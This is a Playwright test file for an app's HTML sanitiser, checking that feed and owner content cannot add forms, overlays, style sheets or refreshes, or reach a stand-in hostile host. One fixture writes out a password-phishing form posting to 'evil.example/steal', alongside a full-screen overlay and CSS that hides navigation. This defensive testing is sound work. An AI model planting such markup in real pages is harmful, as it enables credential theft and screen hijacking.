import type { Locator, Page } from '@playwright/test';

import { patchModule } from './support/content-modules';
import { expect, test } from './support/fixtures';
import { lookAt } from './support/screens';

const QUIET = { popups: [] };
const TEXT_MODULE = 311;
const ABOUT_US = 305;

/** Every request the page makes to the hostile site; each would be a leak or a step away from the app. */
async function watchHostileSite(page: Page): Promise<string[]> {
  const reached: string[] = [];
  await page.context().route('https://evil.example/**', async (route) => {
    reached.push(route.request().url());
    await route.fulfill({ contentType: 'text/html', body: '<h1>Fora do app</h1>' });
  });
  return reached;
}

/** Lets the browser run what the inserted markup scheduled (a refresh, a frame's load) before looking. */
async function nextFrames(page: Page): Promise<void> {
  await page.evaluate(
    () => new Promise<void>((done) => requestAnimationFrame(() => requestAnimationFrame(() => done()))),
  );
}

/**
 * The header is shown and nothing lies over it: a tap at its middle lands on the header itself. Asked until the
 * page's entering transition has ended (the page still slides in as the text is there); a layer that stays over
 * the header keeps the answer false.
 */
async function expectHeaderOnTop(page: Page, header: Locator): Promise<void> {
  await expect(header).toBeVisible();
  await expect
    .poll(async () => {
      const box = await header.boundingBox();
      if (!box) return false;
      return page.evaluate(({ x, y }) => document.elementFromPoint(x, y)?.closest('ion-header') !== null, {
        x: box.x + box.width / 2,
        y: box.y + box.height / 2,
      });
    })
    .toBe(true);
}

/** Records the addresses the app hands to new windows, which the system would open outside the app. */
async function recordOpenedWindows(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const opened: string[] = [];
    (window as unknown as { openedAddresses: string[] }).openedAddresses = opened;
    window.open = (url?: string | URL) => {
      opened.push(String(url));
      return {} as Window;
    };
  });
  return () => page.evaluate(() => (window as unknown as { openedAddresses: string[] }).openedAddresses);
}

test.describe('HTML from outside and from the owner', () => {
  test('a hostile feed entry shows its words, and none of its form, frame, layer, style sheet or refresh', async ({
    page,
    useApp,
  }) => {
    const reached = await watchHostileSite(page);
    await useApp('showcase', QUIET);
    await page.goto('/rss/315');
    await page.getByRole('heading', { name: 'Ganhe um café: confirme a sua conta' }).click();
    await expect(page).toHaveURL(/\/rss\/315\/detail$/);
    const body = page.locator('app-detail .body');
    await expect(body).toContainText('Até logo.');
    await nextFrames(page);

    await expect(body.locator('form, input, button, iframe, style, meta')).toHaveCount(0);
    await expect(body.getByText('Tela tomada')).toHaveCSS('position', 'static');
    await expectHeaderOnTop(page, page.locator('app-detail ion-header'));
    await expect(page.locator('app-detail ion-back-button')).toBeVisible();
    await expect(page).toHaveURL(/\/rss\/315\/detail$/);
    expect(reached).toEqual([]);
    await lookAt(page, 'rss-hostile-entry');
  });

  test("the owner's style sheet, fixed layer and form stay inside the text, and a WhatsApp link opens", async ({
    page,
    platform,
    useApp,
  }) => {
    const reached = await watchHostileSite(page);
    const opened = await recordOpenedWindows(page);
    const appId = await useApp('showcase', QUIET);
    await patchModule(platform, appId, TEXT_MODULE, {
      content:
        '<h2>Nossa história</h2><p style="color: rgb(120, 60, 20)">Desde 1990.</p>' +
        '<div style="position: fixed; inset: 0; z-index: 99999; background: #000">Camada</div>' +
        '<form action="https://evil.example/steal"><input name="senha" type="password"><button>Ok</button></form>' +
        '<p><a href="whatsapp://send?phone=5511999990000">Fale conosco</a></p>' +
        '<style>ion-header, ion-back-button { display: none !important; }</style>',
    });
    await page.goto(`/text/${TEXT_MODULE}`);
    const text = page.locator('app-text .owner-html');
    await expect(text.getByText('Desde 1990.')).toHaveCSS('color', 'rgb(120, 60, 20)');
    await nextFrames(page);

    await expect(text.locator('form, input, button, style')).toHaveCount(0);
    await expect(text.getByText('Camada')).toHaveCSS('position', 'static');
    await expectHeaderOnTop(page, page.locator('app-text ion-header'));
    await expect(page.locator('app-text ion-back-button')).toBeVisible();

    await text.getByRole('link', { name: 'Fale conosco' }).click();
    await expect.poll(opened).toEqual(['whatsapp://send?phone=5511999990000']);
    await expect(page).toHaveURL(new RegExp(`/text/${TEXT_MODULE}$`));
    expect(reached).toEqual([]);
  });

  test('an about-us WhatsApp number opens the chat with that number', async ({ page, platform, useApp }) => {
    const opened = await recordOpenedWindows(page);
    const appId = await useApp('showcase', QUIET);
    await patchModule(platform, appId, ABOUT_US, { whatsapp: '+55 11 99999-0000' });
    await page.goto(`/about-us/${ABOUT_US}`);
    await page.getByRole('button', { name: 'WhatsApp' }).click();
    await expect.poll(opened).toEqual(['https://wa.me/5511999990000']);
  });
});
